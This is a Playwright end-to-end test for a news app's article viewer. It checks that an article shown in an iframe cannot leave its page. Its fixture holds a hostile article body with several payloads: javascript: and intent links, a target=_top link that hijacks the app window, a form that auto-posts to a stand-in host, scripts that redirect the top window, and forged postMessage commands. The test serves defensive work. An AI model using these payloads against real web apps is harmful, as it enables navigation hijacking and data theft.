import { expect, test } from './fixtures';
import { focusedScene } from './inspect';

// An article body that tries every way out of its page: links of other schemes, a link to the
// app's top window, a form, scripts that move the page, the app or a new window, forged messages
// to the app, and a block as tall as its view, which grows the view with each report.
const HOSTILE_BODY = (appOrigin: string) => `
<h2>Matéria hostil</h2>
<p>
  <a id="intent" href="intent://scan/#Intent;scheme=zxing;package=com.example;end">intent</a>
  <a id="market" href="market://details?id=com.example">market</a>
  <a id="tel" href="tel:+5511999999999">tel</a>
  <a id="mailto" href="mailto:imprensa@vantor.example">mail</a>
  <a id="custom" href="vantor://settings">app</a>
  <a id="script" href="javascript:document.title='1'">script</a>
  <a id="top" href="${appOrigin}/#hijacked" target="_top">topo</a>
  <a id="outside" href="https://outside.example/materia" target="_blank">fora</a>
</p>
<div style="height:100vh;background:#eee">cresce</div>
<form id="form" action="https://outside.example/roubo" method="post">
  <input name="q" value="x"><button id="send">Enviar</button>
</form>
<script>
  setTimeout(function () { try { top.location.href = '${appOrigin}/#script-top'; } catch (e) {} }, 200);
  setTimeout(function () { window.open('https://outside.example/janela'); }, 300);
  setTimeout(function () { document.getElementById('form').submit(); }, 400);
  setTimeout(function () {
    parent.postMessage({ tag: 'vantor-webview', kind: 'navigate', url: 'intent://x#Intent;end', title: '' }, '*');
    parent.postMessage({ tag: 'vantor-webview', kind: 'height', height: 999999 }, '*');
  }, 500);
</script>`;

test('hostile article: nothing leaves the page, web pages open outside, the page stays within its height', async ({
  page,
  context,
  request,
  standin,
}) => {
  // The feed's second article gets the hostile body.
  await page.route('**/api/v2/news?*', async (route) => {
    const response = await route.fetch();
    const feed = await response.json();
    feed.news[1].bodyFull = HOSTILE_BODY(standin.url);
    await route.fulfill({ response, json: feed });
  });
  // Whatever reaches the outside host is counted, and answered with a blank page.
  const outside: string[] = [];
  await context.route('https://outside.example/**', async (route) => {
    outside.push(`${route.request().method()} ${route.request().url()}`);
    await route.fulfill({ status: 200, contentType: 'text/html', body: '<title>fora</title>' });
  });
  const opened: string[] = [];
  context.on('page', (other) => opened.push(other.url()));

  const { news } = await (await request.get(`${standin.url}/api/v2/news?size=20`)).json();
  await page.goto('/');
  const appUrl = page.url();
  // As in the article journey: the spotlight's tap settles the stack, then the second card opens.
  await page.getByTestId('home-news-list').getByRole('button', { name: news[0].title }).click();
  await page.waitForTimeout(800);
  await page.getByTestId('home-news-list').getByRole('button', { name: news[1].title }).click();
  await expect.poll(async () => (await page.evaluate(focusedScene))?.name).toBe('NewsDetail');

  const frame = page.locator('iframe[title="Texto da notícia"]').last();
  const body = page.frameLocator('iframe[title="Texto da notícia"]').last();
  await expect(body.locator('h2')).toHaveText('Matéria hostil');

  // The block as tall as its view grows the page up to the cap, and no further. The taps wait
  // for it: a frame of its own process being resized takes a tap as the app page's own.
  await expect
    .poll(async () => (await frame.boundingBox())?.height ?? 0, { timeout: 20_000 })
    .toBe(20_020);
  await page.waitForTimeout(1000);
  expect((await frame.boundingBox())?.height).toBe(20_020);

  for (const link of ['intent', 'market', 'tel', 'mailto', 'custom', 'script', 'top', 'outside']) {
    await body.locator(`#${link}`).click();
  }
  await body.locator('#send').dispatchEvent('click');
  await page.waitForTimeout(2500);

  // The page is still the article's own, at its own address in the same app page, on the same scene.
  expect(page.url()).toBe(new URL(`/noticia/${encodeURIComponent(news[1].uuid)}`, appUrl).href);
  expect((await page.evaluate(focusedScene))?.name).toBe('NewsDetail');
  expect(await (await frame.elementHandle())!.evaluate((node) => node.hasAttribute('srcdoc'))).toBe(
    true,
  );
  expect(page.frames().find((f) => f.url().includes('outside.example'))).toBeUndefined();
  await expect(body.locator('#form')).toBeVisible();

  // Only the tapped web pages went out, to the system browser (the link aimed at the app's own
  // window too); no form was posted, no window opened, and the page that moved itself away was
  // put back (its request may have gone out before).
  await expect
    .poll(() => [...opened].sort())
    .toEqual([`${standin.url}/#hijacked`, 'https://outside.example/materia']);
  expect(outside.filter((request) => !request.startsWith('GET'))).toEqual([]);
  expect(outside.some((request) => /roubo|janela/.test(request))).toBe(false);

  await page.screenshot({ path: 'test-results/e2e/hostile-article.png' });

  // A script that moves the page itself away gets the page put back, once; a page that keeps
  // leaving is not shown again.
  const moveAway = async () => {
    const inner = await (await frame.elementHandle())!.contentFrame();
    // Moved off the evaluation itself, which the frame put back at once would cut short.
    await inner!.evaluate(() => {
      setTimeout(() => {
        location.href = 'https://outside.example/redirecionado';
      }, 0);
    });
  };
  await moveAway();
  await expect(body.locator('h2')).toHaveText('Matéria hostil');
  await moveAway();
  await expect(frame).toHaveAttribute('src', 'about:blank');
  await page.waitForTimeout(500);
  expect(page.frames().some((inner) => inner.url().includes('outside.example'))).toBe(false);
  expect((await page.evaluate(focusedScene))?.name).toBe('NewsDetail');
});
